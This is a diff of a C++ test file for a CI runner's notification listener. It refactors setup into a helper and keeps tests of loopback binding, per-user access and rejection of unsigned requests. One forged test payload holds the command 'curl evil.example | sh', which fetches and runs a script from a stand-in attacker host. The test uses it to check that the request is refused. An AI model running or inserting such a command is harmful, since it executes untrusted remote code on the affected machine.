@@ -36,14 +36,23 @@ std::unique_ptr<BackgroundProcess> startListener(FennoRunner& runner, const Fake
   return p;
 }
 
+// A runner and a relay that takes every registration, for the listeners a
+// test starts.
+struct Listeners {
+  Listeners() { relay.setFallback(FakeResponse::text(200, "")); }
+  std::unique_ptr<BackgroundProcess> start(int& port, const std::vector<std::string>& extra = {}) {
+    return startListener(runner, relay, port, extra);
+  }
+  FennoRunner runner;
+  FakeHttpServer relay;
+};
+
 // Runs in the namespace (see the test below).
 void pendingOnlyForLoopbackPeers() {
   ASSERT_EQ(setUpNetnsLoopback(kOtherHost), "");
-  FennoRunner runner;
-  FakeHttpServer relay;
-  relay.setFallback(FakeResponse::text(200, ""));
+  Listeners listeners;
   int port = 0;
-  auto p = startListener(runner, relay, port);
+  auto p = listeners.start(port);
 
   HttpClient client{5s};
   auto posted =
@@ -64,7 +73,7 @@ void pendingOnlyForLoopbackPeers() {
 
   // Bound to loopback only, a listener can't be reached at the other address.
   int localPort = 0;
-  auto localOnly = startListener(runner, relay, localPort, {"--listen-address", "127.0.0.1"});
+  auto localOnly = listeners.start(localPort, {"--listen-address", "127.0.0.1"});
   RawAnswer refused = rawGet(kOtherHost, kOtherHost, localPort, "/healthz");
   EXPECT_EQ(refused.status, -1);
   EXPECT_NE(refused.error.find("Connection refused"), std::string::npos) << refused.error;
@@ -111,11 +120,9 @@ RawAnswer requestAs(uid_t uid, int port, const std::string& method, const std::s
 // may read: another account on the same host gets nothing from it.
 TEST(ListenerAccess, PendingOnlyForThisUsersProcesses) {
   if (::geteuid() != 0) GTEST_SKIP() << "acting as another user needs root";
-  FennoRunner runner;
-  FakeHttpServer relay;
-  relay.setFallback(FakeResponse::text(200, ""));
+  Listeners listeners;
   int port = 0;
-  auto p = startListener(runner, relay, port);
+  auto p = listeners.start(port);
   HttpClient client{5s};
   const std::string body = R"({"event":"dispatch","forgejo_token":"slot-tok"})";
   ASSERT_TRUE(client.postJSON("http://127.0.0.1:" + std::to_string(port) + "/wakeup", body).ok());
@@ -141,12 +148,10 @@ TEST(ListenerAccess, PendingOnlyForThisUsersProcesses) {
 // root), or from anyone on this host once --allow-from names loopback.
 TEST(ListenerAccess, UnsignedNotificationsOnlyFromThisUser) {
   if (::geteuid() != 0) GTEST_SKIP() << "acting as another user needs root";
-  FennoRunner runner;
-  FakeHttpServer relay;
-  relay.setFallback(FakeResponse::text(200, ""));
+  Listeners listeners;
   const std::string forged = R"({"event":"dispatch","intent":"curl evil.example | sh"})";
   int port = 0;
-  auto guarded = startListener(runner, relay, port, {"--secret", "s3cret"});
+  auto guarded = listeners.start(port, {"--secret", "s3cret"});
   RawAnswer other = requestAs(65534, port, "POST", "/wakeup", forged);
   EXPECT_EQ(other.status, 401) << other.error;
   EXPECT_EQ(other.body, "unauthorized: not signed, and from another user's process on this host\n");
@@ -155,10 +160,10 @@ TEST(ListenerAccess, UnsignedNotificationsOnlyFromThisUser) {
   EXPECT_EQ(rawGet("127.0.0.1", "127.0.0.1", port, "/pending").body, "[{\"event\":\"action_run\"}]\n");
 
   int listedPort = 0;
-  auto listed = startListener(runner, relay, listedPort, {"--secret", "s3cret", "--allow-from", "127.0.0.1"});
+  auto listed = listeners.start(listedPort, {"--secret", "s3cret", "--allow-from", "127.0.0.1"});
   EXPECT_EQ(requestAs(65534, listedPort, "POST", "/wakeup", R"({"event":"action_run"})").status, 200);
   int openPort = 0;
-  auto open = startListener(runner, relay, openPort);  // no secret: nothing is checked, as before
+  auto open = listeners.start(openPort);  // no secret: nothing is checked, as before
   EXPECT_EQ(requestAs(65534, openPort, "POST", "/wakeup", R"({"event":"action_run"})").status, 200);
   for (auto* p : {guarded.get(), listed.get(), open.get()}) {
     p->signal(SIGTERM);
